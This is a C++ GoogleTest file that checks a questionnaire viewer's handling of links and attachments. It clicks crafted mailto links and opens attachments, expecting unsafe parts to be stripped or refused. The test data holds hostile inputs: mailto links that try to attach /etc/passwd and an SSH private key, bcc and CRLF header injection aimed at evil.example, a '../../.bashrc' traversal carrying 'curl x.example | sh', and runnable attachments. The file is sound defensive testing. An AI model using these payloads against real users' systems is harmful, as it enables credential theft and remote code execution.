// A questionnaire whose links and attachments ask things of the desktop,
// opened as the desktop opens one (the program run given the file), its cells
// clicked and keyed as a user does, with a launcher first on the search path
// that only writes down what it is given: mail links reach it with their
// recipient, subject and body alone, an attachment the desktop would run
// never reaches it, a name longer than a file system takes is shortened, and
// the save dialog proposes a plain name in the documents folder, where the
// file lands once the dialog is accepted. The refusals read in the session's
// language.

#include "ViewerRun.h"
#include "support/qst/QstxBuilder.h"
#include "support/system/EnvironmentScope.h"
#include "support/system/WrittenFile.h"

#include "common/lang/LanguageManager.h"
#include "forms/qstviewer/HxQstViewer.h"
#include "qst/core/document/QstWorkbook.h"
#include "qst/core/document/Questionnaire.h"
#include "spreadsheet/model/sheet/ssSheet.h"
#include "spreadsheet/viewcontrol/ssShownWorkbook.h"

#include <gtest/gtest.h>

#include <QApplication>
#include <QDeadlineTimer>
#include <QDialog>
#include <QFile>
#include <QFileInfo>
#include <QFileDialog>
#include <QLabel>
#include <QLineEdit>
#include <QMainWindow>
#include <QMessageBox>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>

namespace {

// What the document's links hold, as its formulas write them, and what the desktop is given.
struct TLink {
    const char* text;
    const char* given; // null: refused
};
const TLink kLinks[] = {
    {"mailto:a@b.example?attach=/etc/passwd&attachment=file:///home/user/.ssh/id_rsa", "mailto:a@b.example"},
    {"mailto:a@b.example?subject=Bonjour&bcc=spy@evil.example", "mailto:a@b.example?subject=Bonjour"},
    {"mailto:a@b.example?body=Hello%0D%0ABcc:%20spy@evil.example",
     "mailto:a@b.example?body=Hello%0D%0ABcc%3A%20spy%40evil.example"},
    {"a@b.example?cc=x@evil.example", nullptr},
    {"someone@b.example", "mailto:someone@b.example"},
    // The mark is the address's own, not the start of a fragment.
    {"a#b@x.example", "mailto:a%23b@x.example"},
};

// The attachments: the name stored, the content, and the component's name.
struct TAttachment {
    const char* component;
    QByteArray stored;
    QByteArray content;
};
// 204 characters, 412 bytes: more than a file system takes in a name.
const QByteArray kLongName = QByteArray("\xC3\xA9").repeated(200) + ".txt";
const QString kShortenedName = QStringLiteral("\u00E9").repeated(125) + QStringLiteral(".txt");
const TAttachment kAttachments[] = {
    {"Appli", "app.jnlp", "<?xml version=\"1.0\"?><jnlp spec=\"1.0+\" codebase=\"http://x.example\"/>"},
    {"Outil", "outil.pyw", "print('x')\n"},
    {"Lanceur", "lance.sh", "echo hi\n"},
    {"Profil", "../../.bashrc", "curl x.example | sh\n"},
    {"Rapport", "rapport?.txt", "texte\n"},
    {"Notes", "notes.pdf", "%PDF-1.4\n"},
    {"Long", kLongName, "texte\n"},
};
constexpr int kFirstAttachmentRow = 7;

QByteArray XmlText(QByteArray text)
{
    return text.replace("&", "&amp;").replace("<", "&lt;").replace(">", "&gt;").replace("\"", "&quot;");
}

// Links in B1:B5, attachments in B7:B12, their files in the answers.
QByteArray DesktopQuestionnaire()
{
    QstxBuilder archive;
    archive.Parts["props.xml"] = "<props version=\"7\" ppi=\"96\"/>";
    QByteArray components, rows, links, answers;
    int index = 0;
    for (const TLink& link : kLinks) {
        const QByteArray row = QByteArray::number(index + 1);
        components += "<c t=\"h\" h=\"Lien" + row + "\" d=\"Lien" + row + "\"/>";
        rows += "<row r=\"" + row + "\"><c c=\"2\" q=\"" + QByteArray::number(index) + "\" h=\""
                + QByteArray::number(index) + "\"/></row>";
        links += "<h c=\"B" + row + "\"><f>" + XmlText("\"" + QByteArray(link.text) + "\"") + "</f></h>";
        ++index;
    }
    int media = 0;
    for (const TAttachment& a : kAttachments) {
        const QByteArray row = QByteArray::number(kFirstAttachmentRow + media);
        components += "<c t=\"a\" h=\"" + QByteArray(a.component) + "\" d=\"" + QByteArray(a.component) + "\"/>";
        rows += "<row r=\"" + row + "\"><c c=\"2\" q=\"" + QByteArray::number(index) + "\"/></row>";
        answers += "<c i=\"" + QByteArray::number(index) + "\"><r a=\"" + QByteArray::number(media) + "\"><v t=\"3\">"
                   + XmlText(a.stored) + "</v></r></c>";
        archive.Extra.push_back({"answers/medias/" + QByteArray::number(media), a.content});
        ++index;
        ++media;
    }
    archive.Parts["components.xml"] = "<components><components>" + components + "</components></components>";
    archive.Parts["sheets/sheet0.xml"] = "<sheet><view grid=\"1\" headers=\"1\"><cols ppi=\"96\" sz=\"64\">"
                                         "<c span=\"2\" sz=\"260\"/></cols><rows ppi=\"96\" sz=\"26\"/></view>"
                                         "<hyperlinks>" + links + "</hyperlinks><rows>" + rows + "</rows></sheet>";
    archive.Extra.push_back({"answers/##root##.xml", "<a>" + answers + "</a>"});
    return archive.Pack();
}

class ViewerDesktop : public ::testing::TestWithParam<int>, protected TViewerRun {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(root.isValid());
        UseRecordingLauncher(environment, QStringLiteral("home"));
        // The environment's own list adds to the refused extensions, never takes from them.
        environment.Set("PATHEXT", ".COM;.EXE;.BAT");
        store->WriteInteger(QStringLiteral("Software\\Ombrel\\HXClient"), "IHMLanguage", GetParam());
        // A file dialog is noted by the folder and the name it proposes, a
        // box whose text it shortened by its details.
        noted = [this](QDialog& modal) {
            // The dialogs as the user sees them, when asked for.
            if (const QString folder = qEnvironmentVariable("HX_QST_SHOTS"); !folder.isEmpty() && QDir().mkpath(folder))
                modal.grab().save(QStringLiteral("%1/desktop-%2-%3.png")
                                      .arg(folder, GetParam() == lgFrench ? QStringLiteral("fr") : QStringLiteral("en"))
                                      .arg(++shots));
            if (EnterSaveDialog(modal))
                return true;
            if (auto* box = qobject_cast<QMessageBox*>(&modal); box && !box->detailedText().isEmpty()) {
                dialogs << box->detailedText();
                return true;
            }
            return false;
        };
    }
    TEnvScope environment;
    int shots = 0;
};

TEST_P(ViewerDesktop, LinksAndAttachmentsGiveTheDesktopOnlyWhatIsSafe)
{
    const bool english = GetParam() == lgEnglish;
    EXPECT_TRUE(RunOn(QStringLiteral("bureau.qstx"), DesktopQuestionnaire(), [&](TfrmHxQstViewer& window) {
        TfrmHxQstViewer* viewer = &window;
        viewer->resize(900, 600);
        QApplication::processEvents();
        ASSERT_EQ(dialogs, QStringList());
        ASSERT_NE(viewer->Shown(), nullptr);
        TssSheetView& view = *viewer->Shown()->View();
        TssSheet* sheet = viewer->Questionnaire().Workbook().GetSheet(0);
        const auto click = [&](const TRect& rect) {
            QTest::mouseClick(view.viewport(), Qt::LeftButton, Qt::NoModifier,
                              QPoint((rect.Left + rect.Right) / 2, (rect.Top + rect.Bottom) / 2));
            QApplication::processEvents();
        };

        // Each link clicked as a user clicks it.
        QStringList expected;
        int row = 1;
        for (const TLink& link : kLinks) {
            SCOPED_TRACE(link.text);
            const TssInfoBrick* brick = BrickOf(view, 2, row++);
            ASSERT_NE(brick, nullptr);
            const qsizetype boxes = dialogs.size();
            click(brick->CellRect);
            if (link.given)
                expected << QString::fromUtf8(link.given);
            EXPECT_EQ(GivenOnceThere(expected.size()), expected);
            EXPECT_EQ(dialogs.size(), boxes + (link.given ? 0 : 1));
        }
        ASSERT_EQ(dialogs.size(), 1);
        // The box's first line may be shortened to its width: the link follows in full.
        EXPECT_TRUE(dialogs.front().startsWith(english ? QStringLiteral("This link is no web or mail address")
                                                       : QStringLiteral("Ce lien n'est pas une adresse web")))
            << dialogs.front().toStdString();
        EXPECT_TRUE(dialogs.front().contains(QStringLiteral("a@b.example?cc=x@evil.example")));
        dialogs.clear();

        // Each attachment opened from the keyboard (Enter on its cell).
        for (int i = 0; i < int(std::size(kAttachments)); ++i) {
            SCOPED_TRACE(kAttachments[i].stored.constData());
            viewer->Questionnaire().Workbook().SelectCell(sheet, 1, kFirstAttachmentRow + i - 1, false);
            view.setFocus();
            QTest::keyClick(&view, Qt::Key_Return);
            QApplication::processEvents();
        }
        // Only the documents reached the desktop, each written in a private folder under its last name.
        const QStringList given = GivenOnceThere(expected.size() + 4);
        ASSERT_EQ(given.size(), expected.size() + 4) << given.join(u'\n').toStdString();
        EXPECT_EQ(given.mid(0, expected.size()), expected);
        const QStringList documents = given.mid(expected.size());
        for (const auto& [written, name] :
             {std::pair{documents[0], QStringLiteral(".bashrc")}, std::pair{documents[1], QStringLiteral("rapport?.txt")},
              std::pair{documents[2], QStringLiteral("notes.pdf")}, std::pair{documents[3], kShortenedName}}) {
            EXPECT_EQ(QFileInfo(written).fileName(), name);
            EXPECT_FALSE(written.startsWith(root.filePath(QStringLiteral("home")))) << written.toStdString();
        }
        const QStringList refused =
            english ? QStringList{"The file \"app.jnlp\" is refused: it is a program, which the desktop would run.",
                                  "The file extension outil.pyw is not allowed.",
                                  "The file \"lance.sh\" is refused: it is a script, which the desktop would run."}
                    : QStringList{"Le fichier \"app.jnlp\" est refusé : c'est un programme, que le bureau exécuterait.",
                                  "L'extension du fichier outil.pyw n'est pas autorisée.",
                                  "Le fichier \"lance.sh\" est refusé : c'est un script, que le bureau exécuterait."};
        EXPECT_EQ(dialogs, refused);
        dialogs.clear();

        // Saving the start-up file, the unusable name and the long one: the
        // save button of each cell clicked, the dialog accepted.
        const int saved[] = {3, 4, 6};
        for (const int i : saved) {
            SCOPED_TRACE(kAttachments[i].stored.constData());
            const TssInfoBrick* brick = BrickOf(view, 2, kFirstAttachmentRow + i);
            ASSERT_NE(brick, nullptr);
            ASSERT_GE(brick->Images.size(), 2u);
            click(brick->Images[1]);
        }
        ASSERT_EQ(saves, (QStringList{"home/Documents|bashrc", "home/Documents|Rapport.txt",
                                      "home/Documents|" + kShortenedName}));
        EXPECT_EQ(dialogs, QStringList());
        // Each file is where its dialog said, with the attachment's bytes, and nowhere else.
        for (int k = 0; k < int(std::size(saved)); ++k) {
            const QStringList place = saves[k].split(u'|');
            QFile file(root.filePath(place[0] + u'/' + place[1]));
            ASSERT_TRUE(file.open(QIODevice::ReadOnly)) << file.fileName().toStdString();
            EXPECT_EQ(file.readAll(), kAttachments[saved[k]].content);
        }
        EXPECT_EQ(QDir(root.filePath(QStringLiteral("home/Documents"))).entryList(QDir::Files | QDir::Hidden, QDir::Name),
                  (QStringList{"Rapport.txt", "bashrc", kShortenedName}));
        EXPECT_FALSE(QFile::exists(root.filePath(QStringLiteral("home/.bashrc"))));
    }));
}

INSTANTIATE_TEST_SUITE_P(Languages, ViewerDesktop, ::testing::Values(int(lgFrench), int(lgEnglish)),
                         [](const auto& info) { return info.param == lgFrench ? "French" : "English"; });

} // namespace
